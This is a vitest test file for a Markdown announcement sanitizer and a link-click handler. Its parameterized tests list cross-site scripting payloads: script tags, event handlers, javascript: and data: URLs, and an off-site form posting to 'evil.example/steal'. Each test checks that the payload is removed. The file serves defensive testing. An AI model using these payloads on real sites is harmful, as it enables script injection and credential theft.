// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest';
import { followAnnouncementLink, renderAnnouncement } from './announceRender';

/**
 * Lets the HTML parser build the elements, so the tests check the resulting tree and not the
 * spelling of the string. The box stays outside the document unless a test appends it.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

describe('renderAnnouncement', () => {
  it('renders Markdown together with the inline HTML the text holds', () => {
    // The `span` reaches the output because the Markdown renderer lets inline HTML through and
    // both the tag and its `class` are on the allowed lists.
    const box = parse(renderAnnouncement('# 通知\n\n**周五**闭馆 <span class="hint">维护</span>\n\n- 一\n- 二'));
    expect(box.querySelector('h1')?.textContent).toBe('通知');
    expect(box.querySelector('strong')?.textContent).toBe('周五');
    expect(box.querySelector('span.hint')?.textContent).toBe('维护');
    expect(box.querySelectorAll('li')).toHaveLength(2);
  });

  it.each([
    ['a script element', '<script>window.__pwned = 1</script>'],
    ['an image error handler', '<img src="x" onerror="window.__pwned = 1">'],
    ['an inline HTML script link', '<a href="javascript:window.__pwned=1">点我</a>'],
    ['a Markdown script link', '[点我](javascript:window.__pwned=1)'],
    ['a click handler', '<div onclick="window.__pwned = 1">点我</div>'],
    ['an svg load handler', '<svg onload="window.__pwned = 1"></svg>'],
    ['an iframe', '<iframe src="javascript:window.__pwned=1"></iframe>'],
    ['a mixed-case script address', '<a href=" JaVaScRiPt:window.__pwned=1">点我</a>'],
    ['a data address link', '<a href="data:text/html,&lt;script&gt;window.__pwned=1&lt;/script&gt;">点我</a>'],
    ['a Markdown data address link', '[点我](data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+)'],
    ['a form button script address', '<form><button formaction="javascript:window.__pwned=1">点我</button></form>'],
    ['an embedded object', '<object data="javascript:window.__pwned=1"></object><embed src="x.swf">'],
  ])('leaves nothing runnable of %s', (_name, payload) => {
    // The blank lines make the payload a block of its own. The closing paragraph must survive,
    // which shows that removing the payload did not swallow the text after it.
    const box = parse(renderAnnouncement(`公告\n\n${payload}\n\n结束`));
    expect(box.querySelector('script, iframe, object, embed')).toBeNull();
    // Looks at every attribute of every element that is left, not just `href`, so an address in
    // `formaction` or `data` would be found too.
    for (const el of box.querySelectorAll('*')) {
      for (const attr of el.getAttributeNames()) {
        expect(attr.startsWith('on')).toBe(false);
        // White space is removed and case folded first, because browsers accept both in a scheme:
        // " JaVaScRiPt:window…" is compared as "javascript:window…". Only attributes are tested,
        // since a Markdown link that the renderer refuses stays behind as plain text with the
        // address in it.
        expect(el.getAttribute(attr)?.replace(/\s/g, '').toLowerCase()).not.toMatch(/^(javascript|data):/);
      }
    }
    expect(box.textContent).toContain('结束');
  });

  it.each([
    [
      'a form that posts off-site',
      '<form action="https://evil.example/steal" method="post"><p>内容</p></form>',
      'form',
    ],
    ['a password field', '<input type="password" name="pw">', 'input'],
    ['a button', '<button type="submit">登录</button>', 'button'],
    ['a text area', '<textarea>写点什么</textarea>', 'textarea'],
    ['a choice list', '<select><option>一</option></select>', 'select, option'],
    ['a style element', '<style>.MainFooter { display: none !important }</style>', 'style'],
    ['a base address', '<base href="https://evil.example/">', 'base'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
    ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">', 'link'],
    ['an svg picture', '<svg><a href="https://example.org">x</a></svg>', 'svg'],
  ])('takes out %s and keeps the text around it', (_name, payload, selector) => {
    const box = parse(renderAnnouncement(`公告\n\n${payload}\n\n结束`));
    // A selector list such as `select, option` gives null only if neither element is left.
    expect(box.querySelector(selector)).toBeNull();
    // Taking out a tag can leave its inner text behind. For `<style>` that would print the rules
    // to the reader, so its content has to go with it.
    expect(box.textContent).not.toContain('display: none');
    expect(box.textContent).toContain('结束');
  });

  it('keeps the elements a text needs, and inline styles', () => {
    const box = parse(
      renderAnnouncement(
        '| 馆 | 时间 |\n|---|---|\n| 总馆 | 8:00 |\n\n> 引用\n\n`代码`\n\n<p style="color: red">红字</p><img src="https://example.org/a.png" alt="图">',
      ),
    );
    // Header cells are `th`, so only the two cells of the body row count.
    expect(box.querySelectorAll('table td')).toHaveLength(2);
    expect(box.querySelector('blockquote')?.textContent).toContain('引用');
    expect(box.querySelector('code')?.textContent).toBe('代码');
    // The style must come through character for character, not merely be present.
    expect(box.querySelector('p[style]')?.getAttribute('style')).toBe('color: red');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://example.org/a.png');
  });

  // The link element and its text stay, and only the address goes. A relative address would
  // resolve against the app's own page, and `//host` would borrow the page's scheme, so neither
  // counts as a web address.
  it.each([
    ['mailto:', '<a href="mailto:a@example.org">信</a>'],
    ['tel:', '<a href="tel:+8610123">电话</a>'],
    ['ftp:', '[文件](ftp://example.org/a.zip)'],
    ['a relative address', '<a href="/logout">退出</a>'],
    ['a page-relative address', '[下一页](next.html)'],
    ['a host-relative address', '<a href="//evil.example/x">x</a>'],
    ['a fragment', '<a href="#top">顶部</a>'],
  ])('keeps a %s link as text without an address', (_name, payload) => {
    const box = parse(renderAnnouncement(payload));
    const anchor = box.querySelector('a');
    // With no anchor at all the optional call gives undefined, which is not false, so this line
    // also proves that the link element is still there.
    expect(anchor?.hasAttribute('href')).toBe(false);
    expect(anchor?.textContent).not.toBe('');
  });

  it('keeps web links without a target of their own, and pictures only from the web', () => {
    const box = parse(
      renderAnnouncement(
        '[文档](https://example.org/a) 和 <a href="http://example.org/b" target="_blank">b</a> <img src="/x.png" alt="本地">',
      ),
    );
    const anchors = [...box.querySelectorAll('a')];
    expect(anchors.map((a) => a.getAttribute('href'))).toEqual(['https://example.org/a', 'http://example.org/b']);
    // `target` is not an allowed attribute, so the `_blank` written in the source is dropped while
    // the address stays.
    for (const a of anchors) expect(a.hasAttribute('target')).toBe(false);
    // The picture element stays and loses only its relative `src`; the https picture in the test
    // above keeps its own.
    expect(box.querySelector('img')?.hasAttribute('src')).toBe(false);
  });

  it('renders an empty text as nothing', () => {
    expect(renderAnnouncement('')).toBe('');
  });
});

describe('followAnnouncementLink', () => {
  // Sends one click through the handler and returns the opener's calls and whether the browser
  // would still carry out the default action.
  function clickIn(html: string, selector: string) {
    const box = parse(html);
    document.body.append(box);
    const openLink = vi.fn();
    box.addEventListener('click', (event) => followAnnouncementLink(event, openLink));
    // It must bubble, because the listener sits on the box while the click starts at an inner
    // element. It must be cancelable, because otherwise `preventDefault` has no effect and
    // `followed` would be true in every case.
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    // Listeners run during `dispatchEvent`, so the box can be removed and `defaultPrevented` read
    // straight afterwards.
    box.querySelector(selector)!.dispatchEvent(event);
    box.remove();
    return { openLink, followed: !event.defaultPrevented };
  }

  // A tap on bold text inside a link has the `strong` element as its target; the handler must
  // climb to the enclosing `a` to find the address.
  it.each([
    ['the link itself', 'a'],
    ['an element inside the link', 'a strong'],
  ])('opens a web link through the app when %s is tapped, never in the page', (_name, selector) => {
    const { openLink, followed } = clickIn(renderAnnouncement('[**文档**](https://example.org/a)'), selector);
    expect(openLink).toHaveBeenCalledWith('https://example.org/a');
    expect(followed).toBe(false);
  });

  it('neither opens nor follows a link that is not a web address', () => {
    // The HTML goes in without `renderAnnouncement`, which would have removed the `mailto:`
    // address and left this case untested. The click is cancelled before the address is checked,
    // so the page does not follow it even though nothing is opened.
    const { openLink, followed } = clickIn('<a href="mailto:a@example.org">信</a>', 'a');
    expect(openLink).not.toHaveBeenCalled();
    expect(followed).toBe(false);
  });

  it('leaves a tap outside every link alone', () => {
    const { openLink, followed } = clickIn('<p>文字</p>', 'p');
    expect(openLink).not.toHaveBeenCalled();
    // Without an enclosing link the handler returns before `preventDefault`, so other default
    // actions, such as unfolding a `<details>`, keep working.
    expect(followed).toBe(true);
  });
});
